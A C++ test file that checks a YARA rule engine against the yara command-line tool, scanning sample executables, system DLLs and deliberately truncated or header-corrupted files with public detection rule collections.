// ---- against the yara tool --------------------------------------------------------------------

// What a scan found: matched rule -> its string matches (identifier, file
// offset, length). The yara tool prints at most 512 bytes of a match (its
// "-L" length is that of the printed data), so lengths are compared up to 512.
using Found = std::map<std::string, std::multiset<std::tuple<std::string, std::uint64_t, std::uint64_t>>>;
// A match of 600 bytes would count 600 here and 512 in the tool's output, so both sides are
// compared after limiting the length to this value.
constexpr std::uint64_t kPrintedMatchData = 512;

// The tool's report on every file of a folder: file name -> what it found.
std::map<std::string, Found> ToolReport(const fs::path& rules, const fs::path& folder)
{
    std::map<std::string, Found> report;
    // The option -w silences warnings, -s prints the matching strings and -L their lengths. Error
    // output is discarded because only lines in the two expected forms are parsed.
    const std::string out =
        RunCommand("yara -w -s -L '" + rules.string() + "' '" + folder.string() + "' 2>/dev/null");
    std::istringstream lines(out);
    std::string line;
    // Points into the report map. References to the values of a std::map stay valid while other
    // files are added, so the pointer lasts across lines.
    Found* current = nullptr;
    std::string rule;
    while (std::getline(lines, line)) {
        // A match line belongs to the rule line before it. For "0x24:5:$h: 12345" the colons are
        // at 4, 6 and 9, which gives the identifier $h, the offset 36 (hexadecimal 24) and the
        // length 5. The data may hold further colons, which is why the search stops at the third.
        if (line.rfind("0x", 0) == 0 && current) {
            // 0x<offset>:<length>:<identifier>: <data>
            const auto a = line.find(':');
            const auto b = line.find(':', a + 1);
            const auto c = line.find(':', b + 1);
            if (a == std::string::npos || b == std::string::npos || c == std::string::npos)
                continue;
            (*current)[rule].emplace(line.substr(b + 1, c - b - 1), std::stoull(line.substr(2, a - 2), nullptr, 16),
                                     std::stoull(line.substr(a + 1, b - a - 1)));
        } else if (const auto space = line.find(' '); space != std::string::npos) {
            // A rule line is "<rule> <path>". An identifier has no space, so the first one divides
            // the two even if the path contains more.
            rule = line.substr(0, space);
            // Files are told apart by name alone, so the names in the target folder must differ.
            // The entry for the rule is made at once, because a rule can match without printing
            // any string.
            current = &report[fs::path(line.substr(space + 1)).filename().string()];
            (*current)[rule];
        }
    }
    return report;
}

Found EngineReport(const zefra::YaraRuleSet& rules, const std::vector<std::uint8_t>& bytes)
{
    Found found;
    // On several threads: a collection with costly rules is scanned in groups.
    for (const auto& rule : rules.Scan(bytes.data(), bytes.size(), 600, 4).rules) {
        if (!rule->matched)
            continue;
        // Made before the matches are copied, so a rule that matches without strings is still
        // listed, as in ToolReport.
        auto& strings = found[rule->id];
        for (const auto& pattern : rule->patterns)
            for (const auto& [offset, length] : pattern.matches)
                strings.emplace(pattern.name, offset, std::min(length, kPrintedMatchData));
    }
    return found;
}

// The files scanned: the fixture programs, DLLs and libcrypto, and damaged
// programs. QUORIX_YARA_ALL_TARGETS=1 adds every MinGW DLL (slow). Each
// test process makes its own (tests run in parallel processes).
const fs::path& TargetFolder()
{
    // Built on the first call and shared by all parameters of the test in this process. The Folder
    // is static as well, so the files stay until the process ends and are then removed.
    static const Folder targets;
    static const fs::path folder = [] {
        const fs::path dir = targets.Path();
        std::vector<fs::path> sources = {
            fs::path(buildpaths::FixtureDir()) / "sample-x86_64.exe",
            fs::path(buildpaths::FixtureDir()) / "sample-i686.exe",
            fs::path(buildpaths::FixtureDir()) / "sample-native.elf",
            fs::path(buildpaths::FixtureDir()) / "sample-cpp.elf",
            "/usr/x86_64-w64-mingw32/lib/libwinpthread-1.dll",
            "/usr/lib/gcc/x86_64-w64-mingw32/12-win32/libssp-0.dll",
            "/usr/lib/gcc/x86_64-w64-mingw32/12-win32/libquadmath-0.dll",
            "/usr/lib/x86_64-linux-gnu/libcrypto.so.3",
        };
        if (const char* all = std::getenv("QUORIX_YARA_ALL_TARGETS"); all && *all == '1')
            for (const auto& entry : fs::directory_iterator("/usr/lib/gcc/x86_64-w64-mingw32/12-win32"))
                if (entry.path().extension() == ".dll")
                    sources.push_back(entry.path());
        for (const auto& source : sources) {
            // A target that is not there fails the test instead of silently narrowing it. A name
            // that is already linked is left alone, which matters when the environment variable
            // adds the whole folder with DLLs already in the list.
            if (!fs::exists(source))
                ADD_FAILURE() << "missing target " << source;
            else if (!fs::exists(dir / source.filename()))
                fs::create_symlink(source, dir / source.filename());
        }
        // Damaged programs: cut short, and a header that points past the end.
        const auto program = ReadAll(fs::path(buildpaths::FixtureDir()) / "sample-x86_64.exe");
        // Makes cut-64.exe, cut-384.exe and one of half the length. The program has to be at least
        // 384 bytes long, as the writes take that many from it.
        for (std::size_t cut : {std::size_t{0x40}, std::size_t{0x180}, program.size() / 2})
            std::ofstream(dir / ("cut-" + std::to_string(cut) + ".exe"), std::ios::binary)
                .write(reinterpret_cast<const char*>(program.data()), static_cast<std::streamsize>(cut));
        auto pointer = program;
        // In the PE format the four bytes at 0x3c hold the offset of the PE header, lowest byte
        // first. Setting the lower three to 0xff gives at least 16777215, far behind the end of
        // the small program. The size check keeps the indexes inside the data.
        if (pointer.size() > 0x40)
            pointer[0x3c] = pointer[0x3d] = pointer[0x3e] = 0xff;
        std::ofstream(dir / "bad-header.exe", std::ios::binary)
            .write(reinterpret_cast<const char*>(pointer.data()), static_cast<std::streamsize>(pointer.size()));
        std::ofstream(dir / "empty.bin", std::ios::binary);
        return dir;
    }();
    return folder;
}

// The public collection: QUORIX_YARA_RULES names its folder when it is not
// the shared data's.
fs::path CollectionFolder()
{
    const char* folder = std::getenv("QUORIX_YARA_RULES");
    // A variable that is set but empty counts as not set.
    return folder && *folder ? fs::path(folder) : buildpaths::SharedData("yara-rules");
}

class AgreesWithTheYaraTool : public testing::TestWithParam<std::string> {};

TEST_P(AgreesWithTheYaraTool, OnRealFiles)
{
    // A parameter starting with "data/" is a shipped rule file below the source folder; others are
    // files of the public collection.
    const fs::path rules = GetParam().rfind("data/", 0) == 0 ? fs::path(buildpaths::SourceDir()) / GetParam()
                                                             : CollectionFolder() / GetParam();
    REQUIRE_SHARED_DATA(rules);
    // Without the tool there is nothing to compare with, so the test fails here, unlike the folder
    // scan above, which just leaves out its comparison.
    ASSERT_FALSE(RunCommand("command -v yara").empty()) << "the yara tool is missing (Debian package yara)";

    auto set = zefra::YaraRuleSet::Compile({rules});
    for (const auto& skipped : set->GetSkipped())
        ADD_FAILURE() << skipped.ToString();
    // The tool runs once over the whole folder, and its report is then looked up file by file.
    const auto tool = ToolReport(rules, TargetFolder());
    std::size_t matched = 0;
    for (const auto& entry : fs::directory_iterator(TargetFolder())) {
        const std::string name = entry.path().filename().string();
        const Found ours = EngineReport(*set, ReadAll(entry.path()));
        const auto theirs = tool.find(name);
        // The tool prints nothing for a file without matches, so a name absent from the report
        // means an empty result and not an error.
        const Found expected = theirs == tool.end() ? Found{} : theirs->second;
        std::set<std::string> ourRules, toolRules;
        for (const auto& [rule, strings] : ours)
            ourRules.insert(rule);
        for (const auto& [rule, strings] : expected)
            toolRules.insert(rule);
        // Compared first by rule names alone, so a rule found on one side only is reported by
        // name.
        EXPECT_EQ(ourRules, toolRules) << name;
        for (const auto& [rule, strings] : expected) {
            const auto here = ours.find(rule);
            // A rule found only by the tool has already failed the comparison of names and has no
            // matches here to compare.
            if (here != ours.end()) {
                // The equality is tested as a plain truth value, so a failure prints the two
                // counts and not every match, which could be a great many.
                EXPECT_TRUE(here->second == strings) << name << ": the matches of " << rule << " differ ("
                                                     << here->second.size() << " here, " << strings.size()
                                                     << " by the tool)";
            }
        }
        matched += ours.size();
    }
    // Puts the total into the test report, where a run that agrees because nothing matched can be
    // recognised.
    RecordProperty("matched_rules", static_cast<int>(matched));
}

// Every index of the public collection, and the shipped rules (scripts.yar
// and executables.yar are covered by the cases above; crypto.yar finds
// tables in libcrypto).
INSTANTIATE_TEST_SUITE_P(
    Collections, AgreesWithTheYaraTool,
    testing::Values("antidebug_antivm_index.yar", "capabilities_index.yar", "crypto_index.yar",
                    "cve_rules_index.yar", "email_index.yar", "exploit_kits_index.yar", "maldocs_index.yar",
                    "malware_index.yar", "mobile_malware_index.yar", "packers_index.yar", "webshells_index.yar",
                    "data/signatures/crypto.yar", "data/signatures/executables.yar"),
    [](const testing::TestParamInfo<std::string>& info) {
        // Test names may hold only letters, digits and underscores, so the folder and extension go
        // and other characters are replaced: data/signatures/crypto.yar becomes crypto. The names
        // must stay distinct, so two parameters may not share a stem.
        std::string name = fs::path(info.param).stem().string();
        // The cast is needed because isalnum is undefined for negative values, which a plain char
        // can have.
        std::replace_if(name.begin(), name.end(), [](char c) { return !std::isalnum(static_cast<unsigned char>(c)); },
                        '_');
        return name;
    });

} // namespace

} // namespace signatures_test
